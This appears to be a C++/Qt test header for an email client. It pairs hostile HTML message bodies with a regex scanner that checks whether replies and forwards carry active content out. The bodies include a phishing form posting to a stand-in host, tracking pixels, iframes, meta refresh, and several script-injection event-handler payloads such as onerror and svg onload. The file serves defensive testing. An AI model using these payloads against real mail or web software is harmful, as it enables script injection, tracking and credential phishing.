/*
 * Pairs a fixed list of hostile HTML bodies with a scanner for what survives in a quote. Each
 * TFixture holds one technique's body and the visible text that must remain after quoting.
 * Leftovers runs three case-insensitive patterns over a quoted result and returns one excerpt per
 * match, so an empty string means no pattern matched.
 */
#pragma once
// Hostile message bodies, one small body per technique, and what a reply or
// forward of them must never carry out. Shared by the quoting rules and the
// compose window tests (from the list and from a message window).

#include <QList>
#include <QRegularExpression>
#include <QString>
#include <QStringList>
#include <string>

namespace hostilequote {

struct TFixture
{
    // A string literal that only labels the case in test output; the struct does not own it.
    const char *Name;
    QString Html;
    QString Text; // what the reader sees of it, which the quote keeps
};

// The list is a function-local static built on the first call and kept until exit, so the returned
// reference stays valid for every caller.
inline const QList<TFixture> &Fixtures()
{
    // For "object" the kept text is the element's fallback content, and for "automatic handlers"
    // it is the marquee's content, so a quote that drops those elements whole loses the text the
    // fixture expects.
    static const QList<TFixture> fixtures = {
        {"form", QStringLiteral("<p>Identifiez-vous</p><form action=\"https://piege.example/collecte\" method=\"post\">"
                                "<p>Identifiant</p><input type=\"text\" name=\"id\"><button type=\"submit\">Valider"
                                "</button></form>"),
         QStringLiteral("Identifiant")},
        {"hidden field", QStringLiteral("<p>Merci de votre visite</p><input type=\"hidden\" name=\"jeton\" "
                                        "value=\"https://piege.example/j?u=42\">"),
         QStringLiteral("Merci de votre visite")},
        {"iframe", QStringLiteral("<p>Votre facture</p><iframe src=\"https://piege.example/cadre\" width=\"300\" "
                                  "height=\"80\"></iframe>"),
         QStringLiteral("Votre facture")},
        {"embed", QStringLiteral("<p>Notre logo</p><embed type=\"image/png\" src=\"https://piege.example/suivi.png\" "
                                 "width=\"1\" height=\"1\">"),
         QStringLiteral("Notre logo")},
        {"object", QStringLiteral("<p>Le document</p><object data=\"https://piege.example/objet.html\" "
                                  "type=\"text/html\" width=\"300\"><param name=\"mode\" value=\"1\">Texte de repli"
                                  "</object>"),
         QStringLiteral("Texte de repli")},
        {"meta refresh", QStringLiteral("<html><head><meta http-equiv=\"refresh\" "
                                        "content=\"0;url=https://piege.example/r\"><meta name=\"robots\" "
                                        "content=\"none\"></head><body><p>Redirection</p></body></html>"),
         QStringLiteral("Redirection")},
        {"base", QStringLiteral("<html><head><base href=\"https://piege.example/\"></head><body><p>Une image</p>"
                                "<img src=\"images/suivi.png\" alt=\"i\"></body></html>"),
         QStringLiteral("Une image")},
        {"srcset", QStringLiteral("<p>La photo</p><img src=\"data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///"
                                  "ywAAAAAAQABAAACAUwAOw==\" srcset=\"https://piege.example/s1.png 1x, "
                                  "https://piege.example/s2.png 2x\" alt=\"p\"><picture><source "
                                  "srcset=\"https://piege.example/p.webp\"><img src=\"cid:absent\" alt=\"q\">"
                                  "</picture>"),
         QStringLiteral("La photo")},
        {"automatic handlers",
         QStringLiteral("<p>Bonjour</p><img src=\"x\" onerror=\"alert(1)\"><iframe src=\"about:blank\" "
                        "onload=\"alert(2)\"></iframe><style onload=\"alert(3)\">p{margin:0}</style><input autofocus "
                        "onfocus=\"alert(4)\"><marquee onstart=\"alert(5)\">Offre du jour</marquee><svg width=\"40\" "
                        "height=\"20\"><rect width=\"10\" height=\"10\"><animate onbegin=\"alert(6)\" "
                        "attributeName=\"x\" from=\"0\" to=\"30\" dur=\"1s\" repeatCount=\"indefinite\"/></rect>"
                        "</svg><svg/onload=\"alert(7)\"></svg><img src=\"y\"onerror=\"alert(8)\">"),
         QStringLiteral("Offre du jour")},
    };
    return fixtures;
}

// Everything of AHtml that submits, embeds, loads, runs or reaches a remote
// address, one line each (with some text around it); empty when the quote is
// harmless. With ARemoteAllowed, remote addresses are the user's choice and
// not counted.
inline std::string Leftovers(const QString &AHtml, bool ARemoteAllowed = false)
{
    // Only opening tags match, because the name must follow "<" directly and the \b stops
    // "<format" from matching "form". Images are not listed here, so they are judged by the other
    // two patterns.
    static const QRegularExpression active(
        QStringLiteral("<(form|input|iframe|frame|frameset|object|embed|applet|param|base|meta|script)\\b"),
        QRegularExpression::CaseInsensitiveOption);
    // The leading whitespace, slash or quote catches handlers glued to what comes before them, as
    // in "<svg/onload=" and "\"y\"onerror=" from the fixtures.
    static const QRegularExpression handler(QStringLiteral("[\\s/\"']on\\w+\\s*="),
                                            QRegularExpression::CaseInsensitiveOption);
    // Matches an address anywhere, in an attribute or in the text itself.
    static const QRegularExpression remote(QStringLiteral("https?://"), QRegularExpression::CaseInsensitiveOption);
    QStringList found;
    for (const QRegularExpression *re : {&active, &handler, &remote}) {
        if (re == &remote && ARemoteAllowed)
            continue;
        auto it = re->globalMatch(AHtml);
        while (it.hasNext()) {
            const auto m = it.next();
            // The excerpt starts 20 characters before the match and is 60 long. For a match at
            // position 5, qMax clamps the start to 0, and mid stops early at the end of the
            // string.
            found << AHtml.mid(qMax<qsizetype>(0, m.capturedStart() - 20), 60);
        }
    }
    // UTF-8 text that a test can print directly in its failure message.
    return found.join(QLatin1Char('\n')).toStdString();
}

} // namespace hostilequote
